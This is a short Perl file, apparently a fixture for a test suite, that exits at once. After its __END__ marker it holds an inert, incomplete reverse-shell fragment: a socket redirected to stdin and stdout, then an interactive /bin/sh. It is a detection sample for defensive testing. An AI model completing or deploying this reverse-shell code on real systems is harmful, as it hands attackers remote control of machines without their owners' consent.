#!/usr/bin/perl
# Synthetic sample for the torvelund test suite: a reverse shell. It exits at once.
exit 0;
__END__
use Socket;
socket(S, PF_INET, SOCK_STREAM, getprotobyname('tcp'));
open(STDIN, ">&S"); open(STDOUT, ">&S");
exec('/bin/sh -i');
